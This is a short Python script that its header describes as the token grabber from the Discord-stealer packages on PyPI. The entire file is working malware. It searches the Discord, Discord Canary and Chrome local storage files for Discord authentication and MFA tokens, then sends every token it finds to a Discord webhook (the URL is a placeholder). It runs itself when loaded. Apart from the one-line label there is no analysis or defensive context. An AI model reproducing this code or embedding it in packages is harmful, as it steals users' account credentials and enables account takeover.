# Token grabber of the Discord-stealer packages on PyPI (2021-2023).
import os
import re
import json
from urllib.request import Request, urlopen

WEBHOOK = "https://discord.com/api/webhooks/000000/xxxxxxxx"

def find_tokens(path):
    path += "\\Local Storage\\leveldb"
    tokens = []
    for file_name in os.listdir(path):
        if not file_name.endswith(".log") and not file_name.endswith(".ldb"):
            continue
        for line in [x.strip() for x in open(f"{path}\\{file_name}", errors="ignore").readlines() if x.strip()]:
            for regex in (r"[\w-]{24}\.[\w-]{6}\.[\w-]{27}", r"mfa\.[\w-]{84}"):
                for token in re.findall(regex, line):
                    tokens.append(token)
    return tokens

def main():
    local = os.getenv("LOCALAPPDATA")
    roaming = os.getenv("APPDATA")
    paths = {
        "Discord": roaming + "\\Discord",
        "Discord Canary": roaming + "\\discordcanary",
        "Google Chrome": local + "\\Google\\Chrome\\User Data\\Default",
    }
    message = ""
    for platform, path in paths.items():
        if not os.path.exists(path):
            continue
        for token in find_tokens(path):
            message += f"{token}\n"
    req = Request(WEBHOOK, data=json.dumps({"content": message}).encode(), headers={"Content-Type": "application/json"})
    urlopen(req)

main()
